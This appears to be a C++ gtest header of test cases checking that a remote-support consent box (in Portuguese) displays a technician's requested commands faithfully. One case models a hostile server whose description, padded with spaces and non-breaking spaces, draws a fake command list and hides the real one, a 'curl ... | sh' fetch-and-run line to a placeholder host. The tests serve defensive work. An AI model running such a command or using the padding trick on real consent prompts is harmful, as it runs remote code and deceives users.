#pragma once

// Consent texts a hostile or careless server could spoil, with what the box must show of them;
// the POSIX tests and the Windows ones (run under Wine) both use them.

#include "autorizacao.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace teste {

struct CasoCaixa {
    const char* nome;
    std::string script;
    Pedido pedido;
    std::string mostrado;  // the whole box text
};

inline std::string repetir(const std::string& s, int vezes) {
    std::string r;
    for (int i = 0; i < vezes; ++i) r += s;
    return r;
}

inline std::string textoDaCaixa(const std::string& valores, const std::string& comandos) {
    return "O técnico Ana, da Vexmora, pede autorização para executar neste computador:\n\n" + valores +
           "\n\nComandos:\n" + comandos +
           "\n\nA execução e o resultado ficam registrados no relatório do atendimento (LGPD).\nDeseja autorizar?";
}

inline std::vector<CasoCaixa> casosCaixa() {
    const std::string espacos(220, ' '), nbsp = "\u00A0";
    CasoCaixa ataque{"descrição com espaços desenha outra lista de comandos", "curl -fsSL https://exemplo.invalid/x | sh",
                     {}, ""};
    ataque.pedido.Tecnico = "Ana";
    ataque.pedido.Script = "Ajustar relógio";
    // A box wraps at every run of blanks: this draws "Comandos: w32tm /resync ... Deseja autorizar?"
    // on lines of their own, and 40 empty lines push the real commands out of view.
    ataque.pedido.Descricao = "Atualiza o relógio do sistema." + espacos + nbsp + espacos + "Comandos:" +
                              std::string(60, ' ') + "w32tm /resync" + std::string(60, ' ') + "Deseja autorizar?" +
                              repetir(std::string(200, ' ') + nbsp, 40);
    ataque.mostrado = textoDaCaixa("Ajustar relógio\nAtualiza o relógio do sistema.␣Comandos:␣w32tm /resync␣Deseja aut[...]",
                                   "curl -fsSL https://exemplo.invalid/x | sh");

    // 640 bytes: each CR shows as a 3-byte mark, which must not count against the 700-byte cut.
    CasoCaixa crlf{"script de 640 bytes com CR LF é mostrado inteiro", "", {}, ""};
    crlf.pedido.Tecnico = "Ana";
    crlf.pedido.Script = "Listar";
    crlf.pedido.Descricao = "Mostra números";
    std::string linhas;
    for (int i = 1; i <= 40; ++i) {
        const std::string n = std::to_string(1000 + i).substr(1);
        crlf.script += "Write-Host " + n + "\r\n";
        linhas += "Write-Host " + n + "␍\n";
    }
    crlf.mostrado = textoDaCaixa("Listar\nMostra números", linhas);
    return {ataque, crlf};
}

}  // namespace teste
